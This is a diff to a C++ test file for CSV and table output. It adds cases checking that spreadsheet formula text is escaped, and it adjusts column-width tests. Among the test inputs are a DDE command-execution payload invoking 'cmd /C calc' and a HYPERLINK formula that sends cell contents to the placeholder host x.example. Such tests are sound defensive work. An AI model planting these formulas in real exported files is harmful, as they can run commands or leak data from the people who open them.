@@ -64,6 +64,20 @@ TEST_F(OutputTest, CsvQuotesOnlyWhatNeedsQuotingAndEndsRowsWithCrLf) {
       {42, "42"},
       {true, "true"},
       {"Caf\xC3\xA9", "Caf\xC3\xA9"},
+      // Text a spreadsheet would run as a formula gets a leading quote.
+      {"=1+2", "'=1+2"},
+      {"+1", "'+1"},
+      {"-1", "'-1"},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"\t=1", "'\t=1"},
+      {"\r=1", "\"'\r=1\""},
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""},
+      {"a=b", "a=b"},
+      {" =1", " =1"},
+      {"'=1", "'=1"},
+      // Numbers are the tool's own and stay numbers.
+      {-5, "-5"},
   };
   for (const auto& c : kCases) {
     const std::string bytes =
@@ -73,7 +87,7 @@ TEST_F(OutputTest, CsvQuotesOnlyWhatNeedsQuotingAndEndsRowsWithCrLf) {
   }
 }
 
-TEST_F(OutputTest, TableAlignsColumnsAndWidensOnlyTheRowOfALongValue) {
+TEST_F(OutputTest, TableWidensEachColumnToItsWidestValueInCharacters) {
   const std::string bytes = Render(
       OutputFormat::kTable, kTwoColumns, {{"format", "f"}, {"version", 1}, {"log", "m.log"}},
       {{{"name", "ab"}, {"value", "1"}},
@@ -83,15 +97,57 @@ TEST_F(OutputTest, TableAlignsColumnsAndWidensOnlyTheRowOfALongValue) {
       {{"summary", {{"converted", 2}, {"failed", 0}}}, {"ended", true}});
   EXPECT_EQ(
       "log: m.log\n"
-      "Name    Value\n"
-      "------  -----\n"
-      "ab      1\n"
+      "Name         Value\n"
+      "-----------  -----\n"
+      "ab           1\n"
       "longer-name  2\n"
-      "\xC3\xA9t\xC3\xA9     3\n"
+      "\xC3\xA9t\xC3\xA9          3\n"
       "c\n"
       "summary:\n  converted: 2\n  failed: 0\n"
       "ended: true\n",
       bytes);
+}
+
+TEST_F(OutputTest, TableKeepsTheDeclaredWidthsWhenEveryValueFits) {
+  const std::string bytes = Render(OutputFormat::kTable, kTwoColumns, Json::object(),
+                                   {{{"name", "ab"}, {"value", "a much longer last value"}}}, Json::object());
+  EXPECT_EQ("Name    Value\n------  -----\nab      a much longer last value\n", bytes);
+}
+
+// Widths are the widest of the whole output, so every group's rows line up
+// with every other's; the widest value may come in the last row.
+TEST_F(OutputTest, TableAlignsEveryGroupToTheWidestValueOfAll) {
+  const RowLayout layout = {{{"id", "Id", 2}, {"name", "Name", 4}, {"note", "Note", 0}}, "runs", "agents", "", "T"};
+  const std::string path = JoinPath(dir_, "groups.txt");
+  std::string error;
+  std::unique_ptr<Destination> out = Destination::Open(path, &error);
+  ASSERT_TRUE(out);
+  const std::string wide = "\xE2\x82\xAC" + std::string(38, 'w');  // 39 characters, 41 bytes
+  {
+    std::unique_ptr<RowWriter> w = MakeRowWriter(OutputFormat::kTable, layout, *out);
+    w->Begin({{"log", "m.log"}});
+    w->BeginGroup({{"run", 1}});
+    w->Row({{"id", 1}, {"name", "a"}, {"note", "x"}});
+    w->EndGroup({{"agents", 1}});
+    w->BeginGroup({{"run", 2}});
+    w->Row({{"id", 22222}, {"name", wide}, {"note", nullptr}});
+    w->EndGroup({{"agents", 1}});
+    w->End(Json::object());
+  }
+  ASSERT_TRUE(out->Commit(&error)) << error;
+  const std::string pad = std::string(39 - 4, ' ');
+  EXPECT_EQ("log: m.log\n"
+            "\nrun: 1\n"
+            "Id     Name" + pad + "  Note\n"
+            "-----  " + std::string(39, '-') + "  ----\n"
+            "1      a" + std::string(38, ' ') + "  x\n"
+            "agents: 1\n"
+            "\nrun: 2\n"
+            "Id     Name" + pad + "  Note\n"
+            "-----  " + std::string(39, '-') + "  ----\n"
+            "22222  " + wide + "\n"
+            "agents: 1\n",
+            ReadFileBytes(path));
 }
 
 TEST_F(OutputTest, JsonIsOneDocumentWithHeaderRowsAndEndMembers) {
